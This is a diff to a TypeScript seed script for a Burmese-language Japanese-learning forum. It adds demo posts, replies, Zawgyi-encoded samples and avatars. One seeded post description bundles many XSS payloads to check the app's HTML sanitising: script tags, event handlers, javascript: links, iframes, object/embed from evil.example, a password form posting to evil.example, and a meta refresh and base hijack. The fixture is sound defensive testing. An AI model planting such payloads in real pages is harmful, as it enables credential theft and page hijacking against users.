@@ -12,13 +12,42 @@ const CATEGORIES = [
 ] as const;
 
 /**
- * A post whose description carries a script, an event handler and a javascript: link, so the
- * screens' sanitising can be seen to work on stored user text.
+ * A post whose description carries every kind of active content a stranger might paste (scripts,
+ * handlers, javascript: links, frames, styles, plug-ins, forms, a refresh), among plain
+ * formatting, so the screens' sanitising can be seen to work on stored user text.
  */
 export const HOSTILE_TITLE = 'စာကြည့်တိုက် link မျှဝေပါတယ်';
-const HOSTILE_DESCRIPTION =
-  '<p>ဒီမှာ ကြည့်ပါ</p><script>alert("xss")</script><img src="x" onerror="alert(\'xss\')">' +
-  '<a href="javascript:alert(\'xss\')">နှိပ်ပါ</a>';
+const HOSTILE_DESCRIPTION = [
+  '<p>ဒီမှာ <b>ကြည့်ပါ</b> — <i>N5 စာအုပ်များ</i></p>',
+  '<script>window.hacked = 1; alert("xss")</script>',
+  '<img src="x" onerror="window.hacked = 1; alert(\'xss\')">',
+  '<a href="javascript:window.hacked = 1; alert(\'xss\')">နှိပ်ပါ</a>',
+  '<a href="https://zev.example/library" onclick="window.hacked = 1">စာကြည့်တိုက်</a>',
+  '<iframe src="https://evil.example/"></iframe><iframe srcdoc="<script>parent.hacked = 1</script>"></iframe>',
+  '<style>body { display: none }</style><p style="position:fixed;inset:0;background:red">အနီရောင်</p>',
+  '<svg onload="window.hacked = 1"><circle r="5"></circle></svg>',
+  '<details open ontoggle="window.hacked = 1"><summary>ဖွင့်ပါ</summary>ok</details>',
+  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x.swf">',
+  '<form action="https://evil.example/"><input name="password"><button>ok</button></form>',
+  '<meta http-equiv="refresh" content="0;url=javascript:alert(1)"><base href="https://evil.example/">',
+  '<ul><li>ひらがな</li><li>カタカナ</li></ul>',
+].join('');
+
+/**
+ * A post and a reply typed in Zawgyi, as many Burmese phones still do; the app shows them in
+ * Unicode. Their Unicode readings: "မင်္ဂလာပါ ဆရာ၊ 「〜ながら」 ဘယ်လိုသုံးရမလဲ", "…ကျေးဇူးတင်ပါတယ်…",
+ * "…အခု နားလည်ပါပြီ…".
+ */
+export const ZAWGYI_TITLE = 'မဂၤလာပါ ဆရာ၊ 「〜ながら」 ဘယ္လိုသံုးရမလဲ';
+const ZAWGYI_DESCRIPTION =
+  '<p>ေက်းဇူးတင္ပါတယ္။ 「音楽を聞きながら勉強します」 ဆိုတာ သီခ်င္းနားေထာင္ရင္း စာက်က္တာ ဟုတ္ပါသလား။</p>';
+const ZAWGYI_REPLY = '<p>ဟုတ္ပါတယ္။ အခု နားလည္ပါၿပီ။ ႀကိယာ ます形 ကို ျဖဳတ္ၿပီး「ながら」ထၫ့္ပါ။</p>';
+
+/** Authors with a picture beside those without: the screens show both kinds of avatar. */
+const PHOTOS: [user: number, photo: string][] = [
+  [2, 'media/demo/avatars/su-su-hlaing.svg'],
+  [4, 'media/demo/avatars/yamada.svg'],
+];
 
 interface SeedPost {
   key: string;
@@ -31,8 +60,18 @@ interface SeedPost {
   description: string;
 }
 
-// Oldest first, so ids grow with time like posts written one after another
+// Oldest first, so ids grow with time like posts written one after another. There are enough for
+// three pages of the forum list, the last one short.
 const POSTS: SeedPost[] = [
+  { key: 'welcome', user: 4, category: 4, hoursAgo: 2160, views: 120, title: 'ZEV Forum မှ ကြိုဆိုပါတယ် — ようこそ', description: '<p>မေးချင်တာကို <b>ခေါင်းစဉ်</b> နဲ့ <b>အသေးစိတ်</b> ရေးပြီး မေးပါ။ ဆရာတွေနဲ့ စာတော်သူတွေ ဖြေပေးပါလိမ့်မယ်။</p>' },
+  { key: 'numbers', user: 3, category: 2, hoursAgo: 2000, views: 14, title: 'ဂျပန် ဂဏန်း 一・二・三 ဖတ်နည်း', description: '<p>「いち」「に」「さん」 ... 「四」ကို「し」လား「よん」လား ဘယ်ဟာ ဖတ်ရမလဲ။</p>' },
+  { key: 'dictionary', user: 2, category: 2, hoursAgo: 1800, views: 36, title: 'ဖုန်းထဲမှာ သုံးလို့ကောင်းတဲ့ အဘိဓာန် app', description: '<p>ခန်းဂျီး ကို လက်နဲ့ ရေးပြီး ရှာလို့ရတဲ့ app တွေ သုံးကြည့်ပါ။ ဖတ်ပုံ ကို ひらがな နဲ့ ပြပေးပါတယ်။</p>' },
+  { key: 'keigo', user: 4, category: 1, hoursAgo: 1500, views: 64, title: '敬語 — ယဉ်ကျေးစွာ ပြောနည်း အခြေခံ', description: '<p>「します」→「いたします」、「言います」→「申します」。 အလုပ်အင်တာဗျူး မှာ အသုံးဝင်ပါတယ်။</p>' },
+  { key: 'particles', user: 1, category: 1, hoursAgo: 1300, views: 22, title: '「に」と「へ」 ဘယ်လို ကွာလဲ', description: '<p>「学校に行きます」နဲ့「学校へ行きます」 အဓိပ္ပာယ် တူပါသလား။</p>' },
+  { key: 'zawgyi', user: 3, category: 1, hoursAgo: 1100, views: 17, title: ZAWGYI_TITLE, description: ZAWGYI_DESCRIPTION },
+  { key: 'exam-day', user: 2, category: 4, hoursAgo: 1000, views: 48, title: 'JLPT စာမေးပွဲနေ့ ယူသွားရမယ့် ပစ္စည်းများ', description: '<p>ဝင်ခွင့်လက်မှတ်၊ မှတ်ပုံတင်၊ ခဲတံ ၂ ချောင်း၊ ခဲဖျက်။ နာရီ ကို မမေ့ပါနဲ့။</p>' },
+  { key: 'visa', user: 3, category: 5, hoursAgo: 900, views: 29, title: 'ဂျပန် အလုပ်ဗီဇာ အတွက် ဘာတွေ ပြင်ရမလဲ', description: '<p>特定技能 ဗီဇာ အတွက် JLPT N4 နဲ့ ကျွမ်းကျင်မှု စာမေးပွဲ လိုတယ်လို့ ကြားပါတယ်။</p>' },
+  { key: 'counting', user: 1, category: 2, hoursAgo: 800, views: 10, title: '「〜つ」「〜個」「〜枚」 ရေတွက်နည်း', description: '<p>စာရွက်ကို「枚」၊ ပန်းသီးကို「個」 ... ဘယ်လို မှတ်ရမလဲ။</p>' },
   { key: 'food', user: 2, category: 5, hoursAgo: 720, views: 41, title: 'ဂျပန်အစားအစာ အမည်များ 寿司・ラーメン・天ぷら', description: '<p>စားသောက်ဆိုင်မှာ မှာလို့ရအောင် အစားအစာ အမည်တွေ စုထားပါတယ်။ 「すしをください」 = ဆူရှီ ပေးပါ။</p>' },
   { key: 'kana', user: 3, category: 2, hoursAgo: 480, views: 25, title: 'ひらがな နဲ့ カタカナ အရင်ဆုံး ဘာသင်ရမလဲ', description: '<p>အခုမှ စသင်မှာပါ။ ひらがな ကို အရင်သင်သင့်လား။</p>' },
   { key: 'desu', user: 1, category: ASK_CATEGORY_ID, hoursAgo: 336, views: 33, ask: true, title: '「です」နဲ့「だ」 ဘယ်ဟာသုံးရမလဲ', description: '<p>သူငယ်ချင်းနဲ့ ပြောရင်「だ」သုံးရမလား။ ဆရာနဲ့ ပြောရင်ကော။</p>' },
@@ -60,6 +99,9 @@ interface SeedReply {
 }
 
 const REPLIES: SeedReply[] = [
+  { key: 'particles-1', post: 'particles', user: 4, hoursAgo: 1290, comment: '<p>「に」က ရောက်မယ့်နေရာ၊「へ」က သွားမယ့် ဦးတည်ရာ ကို ပြတယ်။ နေ့စဉ်စကားမှာ နှစ်ခုလုံး သုံးလို့ရပါတယ်။</p>' },
+  { key: 'numbers-1', post: 'numbers', user: 2, hoursAgo: 1990, comment: '<p>「四」ကို များသောအားဖြင့်「よん」လို့ ဖတ်ပါတယ်။「四月」ကတော့「しがつ」ပါ။</p>' },
+  { key: 'zawgyi-1', post: 'zawgyi', user: 2, hoursAgo: 1090, comment: ZAWGYI_REPLY },
   { key: 'desu-1', post: 'desu', user: 4, hoursAgo: 330, comment: '<p>သူငယ်ချင်းနဲ့ဆိုရင်「だ」၊ ဆရာ သို့ မသိသူနဲ့ဆိုရင်「です」 သုံးပါ။</p>' },
   { key: 'giving-1', post: 'giving', user: 4, hoursAgo: 40, comment: '<p>「あげる」= ကျွန်တော်က တခြားသူကို ပေးတယ်။ 「くれる」= တခြားသူက ကျွန်တော့်ကို ပေးတယ်။ 「もらう」= ကျွန်တော်က လက်ခံရတယ်။</p>' },
   { key: 'kanji-tip-1', post: 'kanji-tip', user: 1, hoursAgo: 8, comment: '<p>ကောင်းလိုက်တာ။ ကျွန်တော်လည်း စမ်းကြည့်မယ်။ ありがとう！</p>' },
@@ -74,6 +116,10 @@ const REPLIES: SeedReply[] = [
  * whose points all come from other users.
  */
 const POST_POINTS: [string, number][] = [
+  ['welcome', 1],
+  ['welcome', 2],
+  ['welcome', 3],
+  ['keigo', 2],
   ['wa-ga', 3],
   ['wa-ga', 4],
   ['kanji-tip', 1],
@@ -84,6 +130,8 @@ const POST_POINTS: [string, number][] = [
   ['exam-eve', 3],
 ];
 const REPLY_POINTS: [string, number][] = [
+  ['particles-1', 1],
+  ['numbers-1', 3],
   ['wa-ga-1', 1],
   ['te-form-1', 2],
   ['te-form-1', 3],
@@ -93,6 +141,9 @@ const REPLY_POINTS: [string, number][] = [
 const hoursAgo = (hours: number) => new Date(Date.now() - hours * 3600_000).toISOString();
 
 export function seedDiscussion(db: Db): void {
+  const photo = db.prepare('UPDATE users SET photo = ? WHERE id = ?');
+  for (const [user, path] of PHOTOS) photo.run(path, user);
+
   const category = db.prepare('INSERT INTO discuss_categories (id, title) VALUES (?, ?)');
   for (const [id, title] of CATEGORIES) category.run(id, title);
 
